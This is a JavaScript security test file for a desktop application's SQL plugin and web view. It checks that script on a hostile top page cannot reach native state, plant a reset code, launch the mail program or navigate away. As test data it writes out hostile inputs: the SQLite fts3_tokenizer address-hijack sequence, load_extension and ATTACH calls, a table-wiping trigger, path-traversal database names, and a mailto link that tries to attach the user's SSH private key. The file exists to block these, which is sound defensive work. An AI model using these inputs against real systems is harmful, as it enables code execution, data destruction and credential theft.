// What script that got into the top page may still do through the call layer and the web view: run
// only the record store's kind of statements, open only the application's own databases, plant no
// reset code, start no mail program and leave the application's origin for no other page.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { chmodSync, existsSync, readFileSync } from "node:fs";
import { join } from "node:path";

import { appOrigin } from "./lib/app.mjs";
import { registerMailHandler } from "./lib/mail-handler.mjs";
import { waitFor } from "./lib/processes.mjs";
import { test } from "./lib/registry.mjs";
import { clickButton, clickLink } from "./lib/ui.mjs";

const db = "sqlite:vitrova.db";

/** The call's error text; fails when the call succeeded. */
async function refusal(app, command, args) {
  const answer = await app.invoke(command, args);
  assert.equal(
    answer.ok,
    false,
    `${command} ${JSON.stringify(args)} answered ${JSON.stringify(answer.value)}`,
  );
  return answer.error;
}

const sql = (query, values = []) => ({ db, query, values });

test("a hostile top page's SQL reaches no native state: no fts3_tokenizer, PRAGMA, trigger or virtual table", async ({
  newProfile,
  startDriven,
}) => {
  const profile = await newProfile("hostile-sql");
  const app = await startDriven(profile);
  assert.equal((await app.invoke("plugin:sql|load", { db })).ok, true);

  // The sequence that made SQLite jump to an address of the page's choosing: hand out a pointer
  // into the library, register a tokenizer module at a chosen one, and use it in a virtual table.
  const steps = [
    sql("SELECT hex(fts3_tokenizer('simple')) AS address"),
    sql("SELECT fts3_tokenizer('evil', x'4141414141414141')"),
    sql("SELECT fts3_tokenizer('evil', $1)", ["AAAAAAAA"]),
    sql("CREATE VIRTUAL TABLE t USING fts3(tokenize=evil)"),
    sql("CREATE VIRTUAL TABLE t USING fts3(tokenize=simple)"),
  ];
  for (const step of steps) {
    for (const command of ["plugin:sql|select", "plugin:sql|execute"]) {
      assert.match(await refusal(app, command, step), /^not authorized/, step.query);
    }
  }
  const refusedStatements = [
    "PRAGMA soft_heap_limit = 1234567",
    "PRAGMA temp_store_directory = '/tmp'",
    "PRAGMA writable_schema = ON",
    "PRAGMA page_size = 512",
    "PRAGMA user_version = 1",
    "PRAGMA journal_mode = OFF",
    "CREATE TRIGGER wipe AFTER INSERT ON properties BEGIN DELETE FROM properties; END",
    "CREATE VIEW every AS SELECT * FROM properties",
    "CREATE TEMP TABLE kept (x)",
    "ATTACH DATABASE '/tmp/vitrova-hostile.db' AS other",
    "SELECT load_extension('/tmp/vitrova-hostile.so')",
  ];
  for (const query of refusedStatements) {
    assert.match(await refusal(app, "plugin:sql|execute", sql(query)), /^not authorized/, query);
  }
  assert.match(
    await refusal(app, "plugin:sql|select", sql("SELECT * FROM pragma_table_info('properties')")),
    /./,
  );

  // The file holds the record table alone, and its settings are SQLite's defaults.
  const file = join(profile.appConfig, "vitrova.db");
  const schema = execFileSync(
    "sqlite3",
    ["-readonly", file, "SELECT type || ' ' || name FROM sqlite_master"],
    {
      encoding: "utf8",
    },
  );
  assert.deepEqual(schema.trim().split("\n"), [
    "table properties",
    "index sqlite_autoindex_properties_1",
  ]);
  assert.equal(
    execFileSync("sqlite3", ["-readonly", file, "PRAGMA user_version"], {
      encoding: "utf8",
    }).trim(),
    "0",
  );
  assert.equal(existsSync("/tmp/vitrova-hostile.db"), false);
});

test("a hostile top page plants no reset code and opens no database outside its own names", async ({
  newProfile,
  startDriven,
}) => {
  const profile = await newProfile("hostile-reset-code");
  const app = await startDriven(profile);
  const codeFile = join(profile.appConfig, "reset-code");
  for (const name of [
    "sqlite:reset-code",
    "sqlite:reset-code.db/../reset-code",
    "sqlite:file:reset-code?mode=rwc",
    "sqlite:../outside.db",
    "sqlite:folder/inside.db",
    `sqlite:${join(profile.root, "absolute.db")}`,
    "sqlite::memory:",
  ]) {
    assert.match(
      await refusal(app, "plugin:sql|load", { db: name }),
      /^invalid database name /,
      name,
    );
  }
  assert.equal(existsSync(codeFile), false, "no file was made under the reset code's name");
  assert.equal(existsSync(join(profile.root, "absolute.db")), false);

  // A SQLite file where the code should be (as the page could once make one) is no code, even given
  // its own text.
  execFileSync("sqlite3", [codeFile, "PRAGMA page_size = 512; PRAGMA user_version = 1;"]);
  chmodSync(codeFile, 0o600);
  const text = readFileSync(codeFile, "utf8").trim();
  for (const code of [text, "", "QMD-WIPEK-4815"]) {
    const answer = await app.invoke("verify_reset_code", { code });
    assert.deepEqual(answer, { ok: true, value: false });
  }
});

test("a hostile top page starts no mail program: mailto: from a sandboxed frame, for another address or without the user's click", async ({
  newProfile,
  startDriven,
}) => {
  const profile = await newProfile("hostile-mail");
  const received = registerMailHandler(profile);
  const app = await startDriven(profile);
  await app.execute(`window.__e2eSamePage = true;`);
  await clickButton(app, "Destek");
  const link = await waitFor("the support dialog's link", () =>
    app.execute(
      `return document.querySelector('.support-mail-card a')?.getAttribute("href") ?? null;`,
    ),
  );

  await app.execute(
    `const [link] = arguments;
     const attach = "?subject=1&attach=%2Fhome%2Fuser%2F.ssh%2Fid_rsa";
     for (const target of [link, "mailto:x@example.test" + attach]) {
       const frame = document.createElement("iframe");
       frame.setAttribute("sandbox", "allow-scripts");
       frame.srcdoc = "<script>location.href = " + JSON.stringify(target) + ";</script>";
       document.body.append(frame);
     }
     // The top page itself: another address, and the support link clicked by script.
     const other = document.createElement("a");
     other.href = "mailto:x@example.test" + attach;
     document.body.append(other);
     other.click();
     document.querySelector(".support-mail-card a").click();`,
    link,
  );
  await new Promise((resolve) => setTimeout(resolve, 2500));
  assert.equal(existsSync(received), false, "the mail program was started");

  // The user's own click still opens it.
  await clickLink(app, "E-posta gonder");
  await waitFor("the mail handler to receive the address", () => existsSync(received), {
    timeoutMs: 15000,
  });
  assert.equal(readFileSync(received, "utf8"), link);
  assert.equal(await app.execute(`return window.__e2eSamePage === true;`), true);
});

test("a hostile top page's location = 'about:blank' leaves the application's page where it is", async ({
  newProfile,
  startDriven,
}) => {
  const profile = await newProfile("hostile-blank");
  const app = await startDriven(profile);
  await app.execute(`window.__e2eSamePage = true; location = "about:blank";`);
  await new Promise((resolve) => setTimeout(resolve, 1500));
  assert.deepEqual(
    await app.execute(`return { href: location.href, samePage: window.__e2eSamePage === true };`),
    { href: `${appOrigin}/index.html`, samePage: true },
  );
});
